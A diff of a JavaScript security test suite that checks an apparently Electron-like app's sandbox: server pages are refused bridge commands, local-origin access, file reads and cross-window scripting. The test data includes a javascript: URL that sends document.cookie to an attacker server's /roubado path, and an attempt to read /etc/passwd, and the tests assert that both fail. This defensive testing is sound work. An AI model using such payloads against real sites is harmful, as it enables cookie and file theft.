@@ -1,12 +1,12 @@
 // A server screen that does its worst: calls every command and operation the
-// bridge knows, reaches for the local origin every way a page can, floods
-// window.open, opens windows from windows and sets hostile titles. The
-// program refuses what the permission rule refuses, runs nothing natively,
-// keeps working, and gives back the memory of the windows once they close.
+// bridge knows, reaches for the local origin every way a page can, opens
+// windows from windows and sets hostile titles. The program refuses what the
+// permission rule refuses, runs nothing natively and keeps working. The flood
+// of window.open is window_flood.test.js.
 import assert from 'node:assert/strict'
-import { readFileSync } from 'node:fs'
 import { test } from 'node:test'
 import { connectPage, isLocal, listTargets, startPage, testbed, until, within, x11 } from './harness.js'
+import { caughtUp } from './lib/barrier.js'
 
 const bed = testbed()
 const acl = (name) => `Command ${name} not allowed by ACL`
@@ -52,18 +52,6 @@ function assertAllRefused(outcomes) {
   assert.deepEqual(wrong.map((o) => ({ ...o, name: o.name.slice(0, 40) })), [])
 }
 
-// Resident memory of the application and every process it started, in KiB.
-function memoryOf(app) {
-  const rss = (pid) => {
-    try {
-      return Number(/VmRSS:\s+(\d+)/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'))?.[1] ?? 0)
-    } catch {
-      return 0
-    }
-  }
-  return rss(app.pid) + app.descendants().reduce((sum, p) => sum + rss(p.pid), 0)
-}
-
 test('a server page and the windows it opens are refused every command and operation, and nothing runs', async () => {
   const server = await bed.server({ '/tela': '<title>tela</title>', '/outra/janela': '<title>outra</title>', '/api/papel': papel })
   const { app, page } = await bed.launch()
@@ -93,6 +81,7 @@ test('a server page and the windows it opens are refused every command and opera
 test('a server page reaches the local origin in no way, with no crafted address', async () => {
   const server = await bed.server({ '/tela': '<title>tela</title>', '/janela': '<title>janela</title>' })
   const { app, page } = await bed.launch()
+  const main = await bed.mainWindow(app)
   // A saved server, so that there is something to steal or spoil.
   await page.evaluate(`localStorage.setItem('orvane-servidores', ${quoted(JSON.stringify([{ base: 'http://10.0.0.1:8080', papel: 'playout', apelido: 'estúdio' }]))})`)
   await openRemote(page, server, '/tela')
@@ -177,7 +166,7 @@ test('a server page reaches the local origin in no way, with no crafted address'
   await page.act('history.forward()')
   await page.waitForAddress('the server page again', (a) => a === server.url('/tela'))
   await page.evaluate(`(() => { for (let i = 0; i < 3; ++i) window.open(${quoted(crafted[1])}) })()`)
-  await new Promise((resolve) => setTimeout(resolve, 2000))
+  await caughtUp(page, await bed.display(), main)
   assert.deepEqual((await listTargets(app.inspectorPort)).map((t) => t.url).filter(isLocal), [])
 
   // The saved list is as the start page left it.
@@ -185,77 +174,6 @@ test('a server page reaches the local origin in no way, with no crafted address'
   await page.waitForAddress('the start page again', isLocal)
   assert.deepEqual(JSON.parse(await page.evaluate("localStorage.getItem('orvane-servidores')")),
     [{ base: 'http://10.0.0.1:8080', papel: 'playout', apelido: 'estúdio' }])
-})
-
-test('a flood of window.open gives one window per path, and memory comes back once they close', async (t) => {
-  // As many as the application's window limit leaves beside the main one.
-  const distinct = 31
-  const server = await bed.server({ '/tela': '<title>tela</title>' })
-  const { app, page } = await bed.launch()
-  const display = await bed.display()
-  await openRemote(page, server, '/tela')
-  const windowCount = async () => (await x11.windowsOf(display, app.pid)).length
-  const settled = () => new Promise((resolve) => setTimeout(resolve, 2000))
-
-  // One path, hundreds of times: the first opens a window, the rest reuse it.
-  // Whatever path it names, the server answers with its 404 page.
-  const sameCount = await page.evaluate(`(() => {
-    let opened = 0
-    for (let i = 0; i < 500; ++i) {
-      const w = window.open('/mesma/janela?vez=' + i, 'nome' + i)
-      if (w) window.same = w
-      if (w) ++opened
-    }
-    return opened
-  })()`, { timeout: 120000 })
-  assert.equal(sameCount, 1)
-  await until('one window for the one path', async () => (await windowCount()) === 2)
-  await page.evaluate('window.same.close()')
-  await until('that window to close', async () => (await windowCount()) === 1)
-
-  // Hundreds of distinct paths: a window each, which the page closes again.
-  // Opened in batches, so that the page's script yields between them as a
-  // page's would, and no renderer watchdog takes it for hung.
-  const flood = async () => {
-    await page.evaluate(`(() => {
-      window.flood = []
-      const batch = () => {
-        for (let k = 0; k < 10 && window.flood.length < ${distinct}; ++k)
-          window.flood.push(window.open('/janela/' + window.flood.length))
-        if (window.flood.length < ${distinct}) setTimeout(batch, 0)
-      }
-      batch()
-    })()`)
-    await until(`${distinct + 1} windows`, async () => (await windowCount()) === distinct + 1,
-      { timeout: 120000, interval: 500 })
-    const peak = memoryOf(app)
-    await page.evaluate('window.flood.forEach((w) => w.close())')
-    await until('the opened windows to close', async () => (await windowCount()) === 1,
-      { timeout: 120000, interval: 500 })
-    await settled()
-    return { peak, after: memoryOf(app) }
-  }
-
-  await settled()
-  const before = memoryOf(app)
-  const first = await flood()
-  const second = await flood()
-  const third = await flood()
-  t.diagnostic(`memory of the application and its engine, KiB: ${before} at start; ` +
-    [first, second, third].map(({ peak, after }) => `${peak} with ${distinct} windows, ${after} after`).join('; '))
-  const took = first.peak - before
-  assert.ok(took > 0, 'the windows took no memory: the measure measures nothing')
-  // The first flood leaves the engine's and the allocator's caches warm;
-  // after that, each flood must give back what it took: a window that was
-  // not freed would add its share every time.
-  assert.ok(third.after - first.after <= took / 4,
-    `memory kept growing: ${first.after} → ${second.after} → ${third.after} KiB after each flood`)
-  assert.equal(await page.evaluate("shell.invoke('produto').catch(String)"), acl('produto'))
-
-  // And the window still works: the menu takes it back to the start page.
-  await x11.key(display, await bed.mainWindow(app), 'ctrl+shift+l')
-  await page.waitForAddress('the start page after the flood', (a) => a === `${startPage}?escolher=1`)
-  assert.equal(await page.evaluate("shell.invoke('produto')"), 'playout')
 })
 
 test('windows opened from windows are peers of their own, each refused', async () => {
@@ -321,6 +239,7 @@ test('huge and hostile document titles leave the windows working', async () => {
 test('a server page gets no file of the disk', async () => {
   const server = await bed.server({ '/tela': '<title>tela</title>' })
   const { app, page } = await bed.launch()
+  const main = await bed.mainWindow(app)
   await openRemote(page, server, '/tela')
   const file = 'file:///etc/passwd'
   const outcome = await page.evaluate(`(async () => {
@@ -336,7 +255,7 @@ test('a server page gets no file of the disk', async () => {
     return { read, frame: frame && frame.includes('root:') }
   })()`)
   assert.deepEqual(outcome, { read: null, frame: null })
-  await new Promise((resolve) => setTimeout(resolve, 2000))
+  await caughtUp(page, await bed.display(), main)
   assert.deepEqual((await listTargets(app.inspectorPort)).map((t) => t.url).filter((a) => a.startsWith('file:')), [])
 })
 
@@ -344,15 +263,21 @@ test("a server page cannot run script in another server's page through the windo
   const victim = await bed.server({ '/': '<title>vítima</title><script>document.cookie = "segredo=42"</script>' })
   const attacker = await bed.server({ '/tela': '<title>tela</title>' })
   const { app, page } = await bed.launch()
+  const main = await bed.mainWindow(app)
   await openRemote(page, attacker, '/tela')
   // The other server's root page shows in the window labelled "j"...
   await page.evaluate(`void window.open(${quoted(victim.url('/'))})`)
   await until("the other server's page to show", async () =>
     (await listTargets(app.inspectorPort)).some((t) => t.url === victim.url('/')))
   // ...and a javascript: URL whose path has no letter asks for that window.
-  const steal = `javascript:/-/?fetch('${attacker.origin}/roubado?'+document.cookie):0`
+  const steal = `javascript:/-/?(window.tomada=1,fetch('${attacker.origin}/roubado?'+document.cookie)):0`
   await page.evaluate(`void window.open(${quoted(steal)})`)
-  await new Promise((resolve) => setTimeout(resolve, 2000))
+  // Once the application has handled the request, the other page has not run
+  // the script: a load of it would have reached that page before this look.
+  await caughtUp(page, await bed.display(), main)
+  const other = await connectPage(app.inspectorPort, { matches: (a) => a === victim.url('/'), what: "the other server's page" })
+  bed.own(async () => other.close())
+  assert.equal(await other.evaluate('typeof window.tomada'), 'undefined')
   assert.deepEqual(attacker.requestsTo('/roubado'), [])
   assert.ok((await listTargets(app.inspectorPort)).some((t) => t.url === victim.url('/')))
 })
